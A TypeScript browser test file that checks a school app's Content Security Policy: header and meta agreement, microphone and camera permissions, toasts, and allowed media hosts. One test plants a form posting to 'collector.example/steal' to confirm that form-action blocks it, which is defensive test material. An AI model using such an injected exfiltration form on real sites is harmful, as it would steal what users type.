/*
 * Checks in a browser that the built page's Content Security Policy lets through what the app does
 * and refuses the rest. Tests that look for refusals call watchRefusals before page.goto, because
 * its init script acts on documents loaded afterwards; it hands back an array that keeps growing
 * while the test runs. An empty array means nothing was refused, and an entry naming a directive
 * or host shows what was. The last test makes its own build with media hosts and serves it from
 * its own demo server, so it also closes and removes what it started.
 */
import { execFileSync } from "node:child_process";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { resolve } from "node:path";
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { startDemoServer } from "../server/app";
import { expectPath, phones, useDemoApp } from "./support/app";
import { scratchFolder } from "./support/offline";

const app = useDemoApp();

/** Notes every refusal of the page's security policy, from the page's own events and from the console. */
async function watchRefusals(page: Page) {
  // The caller gets this same array, and entries arrive with a delay from the page; tests that
  // expect a refusal therefore poll it.
  const refused: string[] = [];
  page.on("console", (message) => {
    // The browser's own message and the line written by the init script both match, so one refusal
    // can be noted twice. Test for an empty array or for a matching entry, not for a number of
    // entries.
    if (/Content Security Policy/i.test(message.text())) refused.push(message.text());
  });
  // An init script runs in every new document before the page's own scripts, so refusals during
  // start-up are heard as well, and the listener is there again after a full page load.
  await page.addInitScript(() => {
    document.addEventListener("securitypolicyviolation", (event) => {
      // Page code cannot reach the test's array, so the event travels through the console; the
      // text must keep the words the console listener looks for.
      console.error(`Content Security Policy: ${event.violatedDirective} refused ${event.blockedURI}`);
    });
  });
  return refused;
}

const chip = (page: Page) => page.locator("header").getByRole("button", { name: /مدرسه/ });
/**
 * The pattern asks for at least one character, so an empty status region does not count as a
 * toast.
 */
const toast = (page: Page) => page.getByRole("status").filter({ hasText: /./ });

describe("the security policy", () => {
  it("the built page carries the policy of the server's header, less what only a header can say", async () => {
    const answer = await fetch(app.url("/login"));
    const header = answer.headers.get("content-security-policy")!;
    // Browsers ignore frame-ancestors in a meta element, which is why it is expected in the header
    // and taken out before the two are compared.
    expect(header).toContain("frame-ancestors 'none'");
    const html = await answer.text();
    // Policy keywords such as 'none' use single quotes, so reading up to the next double quote
    // gives the whole policy. A missing element gives undefined and fails the comparison.
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
    expect(meta).toBe(header.replace(/; frame-ancestors 'none'/, ""));
  });

  it("lets the page use the microphone but not the camera or location, and send no form anywhere", async () => {
    const { page } = app;
    const refused = await watchRefusals(page);
    await page.goto(app.url("/login"));
    const allowed = await page.evaluate(() => {
      // TypeScript's DOM types lack featurePolicy, hence the cast. In a browser without it each
      // answer is undefined, which fails the exact comparison below.
      const policy = (document as Document & { featurePolicy?: { allowsFeature(name: string): boolean } })
        .featurePolicy;
      return ["microphone", "camera", "geolocation"].map((name) => policy?.allowsFeature(name));
    });
    expect(allowed).toEqual([true, false, false]);
    // A form a script slipped into the page cannot carry what was typed to another site.
    await page.evaluate(() => {
      const form = document.createElement("form");
      form.action = "https://collector.example/steal";
      form.method = "post";
      // A form that is not part of the document is not submitted, so without this line the policy
      // would never be put to the test.
      document.body.appendChild(form);
      form.submit();
    });
    await expect.poll(() => refused.some((line) => line.includes("form-action"))).toBe(true);
    await expectPath(page, "/login");
  });

  it("refuses nothing the app does: signing in, home, the school sheet, notifications and toasts", async () => {
    const { page } = app;
    const refused = await watchRefusals(page);
    await page.goto(app.url("/login"));
    await page.getByLabel("شماره تلفن یا کد ملی").fill(phones.twoSchools);
    await page.getByRole("button", { name: "ارسال کد تایید" }).click();
    await expectPath(page, "/verify");
    // The sent code's toast: the toast library writes its styles at run time, which the policy must let through.
    await expect.poll(() => toast(page).count()).toBeGreaterThan(0);
    // The colour is computed on the toast's parent element, and it comes out as this green only if
    // the styles written at run time were applied.
    const background = await toast(page)
      .first()
      .evaluate((element) => getComputedStyle(element.parentElement!).backgroundColor);
    expect(background).toBe("rgb(21, 128, 61)");
    await page.getByLabel("کد تایید ۴ رقمی").pressSequentially(app.server.lastCode(phones.twoSchools)!);
    await expectPath(page, "/");
    await expect.poll(() => chip(page).isVisible(), { timeout: 15_000 }).toBe(true);

    await chip(page).click();
    const sheet = page.getByRole("dialog", { name: "انتخاب مدرسه" });
    await expect.poll(() => sheet.isVisible()).toBe(true);
    await sheet.getByRole("button", { name: "بستن" }).click();
    await expect.poll(() => sheet.count()).toBe(0);

    await page.getByRole("button", { name: /^اعلان/ }).click();
    await expectPath(page, "/notifications");
    await expect.poll(() => page.getByRole("list", { name: /اعلان/ }).isVisible()).toBe(true);

    // Checked at the very end, so it covers every step above, including refusals that broke
    // nothing visible.
    expect(refused).toEqual([]);
  });
});

/** A media host of the service on a port of its own: it answers every path with a one-pixel picture. */
async function startMediaHost() {
  const pixel = Buffer.from(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==",
    "base64",
  );
  const host = createServer((_, res) => res.writeHead(200, { "Content-Type": "image/png" }).end(pixel));
  // Port 0 lets the system pick a free port, so two hosts can run side by side; the port is known
  // only once listening has begun, which is why the origin is built afterwards.
  await new Promise<void>((done) => host.listen(0, "127.0.0.1", done));
  const origin = `http://127.0.0.1:${(host.address() as AddressInfo).port}`;
  return { origin, close: () => new Promise<void>((done) => host.close(() => done())) };
}

/** Whether a picture of `address` loads in the page. */
function pictureLoads(page: Page, address: string) {
  return page.evaluate(
    (src) =>
      new Promise<boolean>((done) => {
        // A refused picture raises an error event instead of throwing, so it gives false, just as
        // a network failure would. The handlers are set before `src`, which starts the load.
        const picture = new Image();
        picture.onload = () => done(picture.naturalWidth > 0);
        picture.onerror = () => done(false);
        picture.src = src;
      }),
    address,
  );
}

describe("the media hosts set for the build", () => {
  it("let pictures of those hosts show, under the page's policy and the server's header alike", async () => {
    const { page } = app;
    const media = await startMediaHost();
    // Answers exactly as the first host does; the one difference is that the build is not told of
    // it, so a failed load comes down to the policy.
    const other = await startMediaHost();
    const dist = scratchFolder("media-origins");
    // NODE_ENV is set again because the test runner's own value would otherwise pass into the
    // build. The origin holds a port chosen at run time, so the build has to happen inside the
    // test.
    const env = {
      ...process.env,
      NODE_ENV: "production",
      VITE_MEDIA_ORIGINS: `https://cdn.example.ir ${media.origin}`,
    };
    execFileSync(
      process.execPath,
      [resolve("node_modules/vite/bin/vite.js"), "build", "--outDir", dist.path, "--emptyOutDir"],
      {
        env,
        stdio: "pipe",
      },
    );
    // The server gets the same list as the build: the browser enforces the header and the meta
    // element together, and a picture must pass both.
    const server = await startDemoServer({
      port: 0,
      host: "127.0.0.1",
      distDir: dist.path,
      mediaOrigins: env.VITE_MEDIA_ORIGINS,
      log: () => {},
    });
    try {
      const refused = await watchRefusals(page);
      await page.goto(`${server.url}/login`);
      expect(await pictureLoads(page, `${media.origin}/avatars/7.png`)).toBe(true);
      // Has to come before the other host's picture, which adds a refusal on purpose.
      expect(refused).toEqual([]);
      // Any other host stays refused.
      expect(await pictureLoads(page, `${other.origin}/avatars/7.png`)).toBe(false);
      // The refusal names the host, which proves that the false above came from the policy and not
      // from a failed connection.
      await expect.poll(() => refused.some((line) => line.includes(other.origin))).toBe(true);
    } finally {
      await server.close();
      await media.close();
      await other.close();
      dist.remove();
    }
  });
});
